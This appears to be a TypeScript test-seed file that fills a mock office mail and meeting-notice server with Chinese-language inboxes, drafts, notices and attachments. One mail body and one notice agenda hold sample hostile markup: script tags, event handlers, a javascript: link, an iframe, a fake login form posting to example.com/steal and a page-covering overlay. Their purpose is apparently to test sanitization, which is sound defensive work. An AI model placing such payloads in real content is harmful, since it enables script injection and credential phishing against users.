// Seed of mail and meeting notices. zhangsan's inbox holds more than a page,
// its read marks in every form the server may send (missing, null, false, 0,
// true); two are unread, as the home counter says. One mail carries a
// formatted body with an office file, one a body full of hostile markup.
// lisi has read every mail and has three unacknowledged notices.
import { derivedGuid } from '../ids.ts';
import { textPdf } from '../pdf.ts';
import type { State } from '../state.ts';
import type { AttachRecord } from '../workflow/state.ts';
import type { BoxEntry, Mail, Notice, NoticeEntry } from './state.ts';

export const MINUTES_DOCX = '/files/mail/huiyijiyao.docx';
export const MINUTES_PDF = '/files/mail/huiyijiyao.pdf';
const MINUTES: AttachRecord = { FileName: '会议纪要.docx', FilePath: MINUTES_DOCX, Ext: '.docx', RealSize: '2048', Size: '2.00KB' };

export const FORMATTED_BODY =
  '<p>各位同事：</p><p>本周例会的<b>主要结论</b>如下：</p><ul><li>预算按期提交</li><li>下周三复盘</li></ul>' +
  '<table><tr><th>事项</th><th>负责人</th></tr><tr><td>预算</td><td>李四</td></tr></table>' +
  '<p style="color:#c62828;position:fixed">详见附件。</p>';

export const HOSTILE_BODY =
  '<p>请查收<b>季度报表</b>。</p>' +
  '<script>document.title="pwned"</script>' +
  '<img src="x" onerror="document.title=\'pwned\'">' +
  '<p onclick="document.title=\'pwned\'">点击这里</p>' +
  '<a href="javascript:document.title=\'pwned\'">查看详情</a>' +
  '<iframe src="https://example.com/"></iframe>' +
  '<form action="https://example.com/steal"><input name="LoginID" value=""><button>登录</button></form>' +
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff;z-index:9999">系统维护中</div>' +
  '<p>此致</p>';

const stamp = (day: number, hour: number): string => `2024-05-${String(day).padStart(2, '0')}T${String(hour).padStart(2, '0')}:15:00`;

const READ_MARKS: readonly unknown[] = [false, 0, true];

function mailOf(key: string, MailTitle: string, from: string, SendTime: string, extra: Partial<Mail> = {}): Mail {
  return {
    MailGuid: derivedGuid('mail:' + key),
    MailTitle,
    MailContent: `<p>${MailTitle}</p>`,
    FromUserName: from,
    SendTime,
    ToUserUserNameList: '张三;',
    ChaoSongUserNameList: '',
    attach: [],
    ...extra,
  };
}

export function seedMessaging(state: State): void {
  const m = state.messaging;
  const put = (mail: Mail, ...entries: Omit<BoxEntry, 'MailGuid'>[]): void => {
    m.mails.set(mail.MailGuid, mail);
    for (const e of entries) m.boxes.push({ ...e, MailGuid: mail.MailGuid });
  };

  // zhangsan's inbox: the two unread mails are the newest.
  put(
    mailOf('minutes', '周例会会议纪要', '李四', stamp(30, 10), { MailContent: FORMATTED_BODY, ChaoSongUserNameList: '王五;', attach: [MINUTES] }),
    { owner: 'zhangsan', box: '收件箱', Haveread: null },
  );
  put(mailOf('hostile', '季度报表请查收', '王五', stamp(30, 9), { MailContent: HOSTILE_BODY }), { owner: 'zhangsan', box: '收件箱' });
  for (let i = 1; i <= 31; i++) {
    const day = 1 + (i % 28);
    put(mailOf(`inbox-${i}`, `工作联系函第${i}号`, i % 2 ? '李四' : '王五', stamp(day, 8), i % 5 === 0 ? { MailContent: null } : {}), {
      owner: 'zhangsan',
      box: '收件箱',
      Haveread: READ_MARKS[i % READ_MARKS.length],
    });
  }

  // zhangsan's sent mails, read by lisi; drafts.
  for (let i = 1; i <= 3; i++) {
    put(
      mailOf(`sent-${i}`, `关于第${i}季度预算的说明`, '张三', stamp(20 + i, 14), { ToUserUserNameList: '李四;' }),
      { owner: 'zhangsan', box: '已发邮件', Haveread: true },
      { owner: 'lisi', box: '收件箱', Haveread: true },
    );
  }
  put(mailOf('draft-1', '培训计划草稿', '张三', stamp(18, 16), { ToUserUserNameList: '' }), { owner: 'zhangsan', box: '草稿箱' });
  put(mailOf('draft-2', '未完成的周报', '张三', stamp(17, 16), { ToUserUserNameList: '', MailContent: '' }), { owner: 'zhangsan', box: '草稿箱', Haveread: null });

  // The office file and the rendition the viewer shows of it.
  state.files.set(MINUTES_DOCX, { FileName: MINUTES.FileName, contentType: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', data: Buffer.from('minutes') });
  state.files.set(MINUTES_PDF, {
    FileName: 'huiyijiyao.pdf',
    contentType: 'application/pdf',
    data: textPdf('会议纪要', [{ bookmark: '会议纪要', lines: ['Meeting minutes', 'Budget due on time; review next Wednesday.'] }]),
  });

  // Meeting notices: every sender form and acknowledgement mark.
  const notice = (key: string, n: Omit<Notice, 'huiyiGuid'>, ...entries: Omit<NoticeEntry, 'huiyiGuid'>[]): void => {
    const huiyiGuid = derivedGuid('huiyi:' + key);
    m.notices.set(huiyiGuid, { huiyiGuid, ...n });
    for (const e of entries) m.noticeEntries.push({ ...e, huiyiGuid });
  };
  const entry = (owner: string, key: string, IsQianShou?: unknown): Omit<NoticeEntry, 'huiyiGuid'> => ({
    owner,
    renyuanhuiyitongzhiGuid: derivedGuid(`renyuan:${key}:${owner}`),
    ...(IsQianShou === undefined ? {} : { IsQianShou }),
  });
  notice(
    'budget',
    {
      Zhuti: '预算评审会',
      SendTime: stamp(29, 9),
      FromOUName: '综合办公室',
      FromUserName: '张三',
      didian: '三楼会议室',
      kaishishijian: '2024-06-03T09:00:00',
      jieshushijian: '2024-06-03T11:30:00',
      ToUserNameList: '李四;张三;',
      ToOUNameList: '财务部;',
      zhuyaoyicheng: '<ol><li>上年<b>执行情况</b></li><li>本年预算</li></ol><script>document.title="pwned"</script>',
      attach: [MINUTES],
    },
    entry('lisi', 'budget'),
    entry('zhangsan', 'budget', 1),
  );
  notice('safety', { Zhuti: '安全生产例会', SendTime: stamp(28, 9), FromUserName: '王五', didian: '一楼大厅', kaishishijian: '2024-06-04T14:00:00', jieshushijian: '2024-06-04T15:00:00', ToUserNameList: '李四;', zhuyaoyicheng: '<p>安全检查</p>', attach: [] }, entry('lisi', 'safety', null));
  notice('party', { Zhuti: '季度总结会', SendTime: stamp(27, 9), didian: '二楼会议室', kaishishijian: '2024-06-05T09:00:00', jieshushijian: '2024-06-05T10:00:00', ToOUNameList: '财务部;', zhuyaoyicheng: '<p>总结</p>', attach: [] }, entry('lisi', 'party', false));
  notice('notimes', { Zhuti: '临时碰头会', SendTime: stamp(26, 9), FromOUName: '人力资源部', didian: '待定', kaishishijian: null, ToOUNameList: '财务部;人力资源部;', attach: [] }, entry('lisi', 'notimes', 0), entry('zhangsan', 'notimes', true));
  notice('training', { Zhuti: '新员工培训', SendTime: stamp(25, 9), FromOUName: '人力资源部', FromUserName: '王五', didian: '培训室', kaishishijian: '2024-06-10T09:00:00', jieshushijian: '2024-06-10T17:00:00', ToUserNameList: '李四;', zhuyaoyicheng: '<p>入职培训</p>', attach: [] }, entry('lisi', 'training', 1));
  // A notice whose entry carries no identifier: it lists, but opens nothing.
  notice('noid', { Zhuti: '无编号的通知', SendTime: stamp(24, 9), FromUserName: '王五', didian: '', attach: [] }, { owner: 'lisi', IsQianShou: null });
}
